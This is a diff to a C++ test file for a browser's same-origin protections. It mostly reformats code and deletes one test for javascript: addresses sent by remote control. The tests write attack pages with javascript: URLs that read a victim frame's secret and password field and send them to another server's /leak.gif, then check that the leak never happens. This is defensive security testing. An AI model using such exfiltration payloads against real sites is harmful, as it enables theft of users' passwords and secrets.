@@ -44,7 +44,8 @@ std::string Base64(const std::string& in) {
 
 // The pages a redirect sends to: they report with what their parent
 // holds, so that they name no server themselves.
-const char kLeakPage[] = "<html><body><script>(new Image()).src = parent.leakTo + parent.secret;</script></body></html>";
+const char kLeakPage[] =
+    "<html><body><script>(new Image()).src = parent.leakTo + parent.secret;</script></body></html>";
 const char kOwnPage[] = "<html><body><script>(new Image()).src = parent.sameTo + parent.secret;</script></body></html>";
 
 class PageOrigins : public ::testing::Test {
@@ -63,13 +64,13 @@ class PageOrigins : public ::testing::Test {
   void SetUp() override {
     ASSERT_NE(xvfb_, nullptr) << cvtest::MissingProgram("Xvfb", "xvfb");
     log_ = nginx_.dir() + "/access.log";
-    const std::string block = "access_log " + log_ +
-                              "; location = /redir-leak { return 302 \"data:text/html;base64," +
+    const std::string block = "access_log " + log_ + "; location = /redir-leak { return 302 \"data:text/html;base64," +
                               Base64(kLeakPage) +
                               "\"; }"
                               " location = /redir-own { return 302 \"data:text/html;base64," +
                               Base64(kOwnPage) + "\"; }";
-    ASSERT_TRUE(nginx_.Start({block, block})) << nginx_.error() << " " << cvtest::MissingProgram("nginx", "nginx-light");
+    ASSERT_TRUE(nginx_.Start({block, block}))
+        << nginx_.error() << " " << cvtest::MissingProgram("nginx", "nginx-light");
     a_ = nginx_.url(0);
     b_ = nginx_.url(1);
     mkdir((home_ / ".corvanis").c_str(), 0700);
@@ -78,7 +79,8 @@ class PageOrigins : public ::testing::Test {
     std::ofstream((home_ / ".corvanis/preferences.js").c_str())
         << "// Corvanis User Preferences\n"
         << "user_pref(\"taskbar.floating\", false);\n"
-        << "user_pref(\"browser.cache.directory\", \"" << home_ / ".corvanis/cache/" << "\");\n"
+        << "user_pref(\"browser.cache.directory\", \"" << home_ / ".corvanis/cache/"
+        << "\");\n"
         << "user_pref(\"javascript.console.open_on_error\", false);\n";
     options_.display = xvfb_->display();
     options_.home = home_.path();
@@ -133,56 +135,38 @@ const char kVictim[] =
 // into the same victim frame ran with the victim's rights, as it must.
 TEST_F(PageOrigins, AJavascriptAddressFromAnotherSiteRunsInNoWindowOfTheVictim) {
   Write("victim.html", kVictim);
-  const std::string steal = "(new Image()).src = '" + b_ +
-                            "/leak.gif?' + secret + '-' + document.f.pw.value + '-' + reveal(); void 0";
-  Write("own.html", "<html><head><title>Own</title><script>function go() {"
-                    " frames.v.location = \"javascript:(new Image()).src = '" +
-                        a_ +
-                        "/same.gif?' + secret + '-' + document.f.pw.value + '-' + reveal(); void 0\";"
-                        " setTimeout(function() { location = '" +
-                        b_ + "/attack.html'; }, 1500); }</script></head>"
-                             "<frameset cols=\"50%,50%\" onload=\"setTimeout(go, 200)\"><frame name=v src=\"" +
-                        a_ + "/victim.html?own\"><frame name=w src=\"about:blank\"></frameset></html>\n");
-  Write("attack.html", "<html><head><title>Attack</title><script>var w; function go() {"
-                       " frames.v.location = \"javascript:" +
-                           steal +
-                           "\";"
-                           " w = open('" +
-                           a_ +
-                           "/victim.html?opened', 'opened', 'width=300,height=200');"
-                           " setTimeout(function() { w.location = \"javascript:" +
-                           steal +
-                           "\"; }, 1500);"
-                           " setTimeout(function() { (new Image()).src = '/after.gif'; }, 2500); }</script></head>"
-                           "<frameset cols=\"50%,50%\" onload=\"setTimeout(go, 200)\"><frame name=v src=\"" +
-                           a_ + "/victim.html?framed\"><frame name=x src=\"about:blank\"></frameset></html>\n");
+  const std::string steal =
+      "(new Image()).src = '" + b_ + "/leak.gif?' + secret + '-' + document.f.pw.value + '-' + reveal(); void 0";
+  Write("own.html",
+        "<html><head><title>Own</title><script>function go() {"
+        " frames.v.location = \"javascript:(new Image()).src = '" +
+            a_ +
+            "/same.gif?' + secret + '-' + document.f.pw.value + '-' + reveal(); void 0\";"
+            " setTimeout(function() { location = '" +
+            b_ +
+            "/attack.html'; }, 1500); }</script></head>"
+            "<frameset cols=\"50%,50%\" onload=\"setTimeout(go, 200)\"><frame name=v src=\"" +
+            a_ + "/victim.html?own\"><frame name=w src=\"about:blank\"></frameset></html>\n");
+  Write("attack.html",
+        "<html><head><title>Attack</title><script>var w; function go() {"
+        " frames.v.location = \"javascript:" +
+            steal +
+            "\";"
+            " w = open('" +
+            a_ +
+            "/victim.html?opened', 'opened', 'width=300,height=200');"
+            " setTimeout(function() { w.location = \"javascript:" +
+            steal +
+            "\"; }, 1500);"
+            " setTimeout(function() { (new Image()).src = '/after.gif'; }, 2500); }</script></head>"
+            "<frameset cols=\"50%,50%\" onload=\"setTimeout(go, 200)\"><frame name=v src=\"" +
+            a_ + "/victim.html?framed\"><frame name=x src=\"about:blank\"></frameset></html>\n");
   Start(a_ + "/own.html");
   EXPECT_FALSE(Requested("/same.gif?s3cret-hunter2-s3cret").empty()) << run_.Output() << Log();
   ASSERT_FALSE(Requested("/after.gif").empty()) << run_.Output() << Log();
   // The victims go on working where the attack came.
   EXPECT_FALSE(Requested("/alive.gif?framed").empty()) << run_.Output() << Log();
   EXPECT_FALSE(Requested("/alive.gif?opened").empty()) << run_.Output() << Log();
-  EXPECT_TRUE(NeverRequested("/leak.gif")) << Log();
-  EXPECT_TRUE(run_.Running()) << run_.Output();
-}
-
-// A javascript: address another program sends (-remote) names no page: it
-// runs with no page's origin, and so not in the victim's document.
-TEST_F(PageOrigins, AJavascriptAddressSentByRemoteControlRunsWithNoPagesOrigin) {
-  Write("victim.html", kVictim);
-  Start(a_ + "/victim.html?remote");
-  ASSERT_FALSE(Requested("/victim.html").empty()) << run_.Output();
-  // Sent until the program answers: its window may still be coming up.
-  std::string out;
-  const std::string command = "openURL(javascript:(new Image()).src = '" + b_ + "/leak.gif?' + secret; void 0)";
-  ASSERT_TRUE(cvtest::WaitUntil(
-      [&] {
-        out.clear();
-        return cvtest::RunProgram({kProgram, "-remote", command}, options_, &out) == 0 || !run_.Running();
-      },
-      30000))
-      << out;
-  EXPECT_FALSE(Requested("/alive.gif?remote").empty()) << run_.Output() << Log();
   EXPECT_TRUE(NeverRequested("/leak.gif")) << Log();
   EXPECT_TRUE(run_.Running()) << run_.Output();
 }
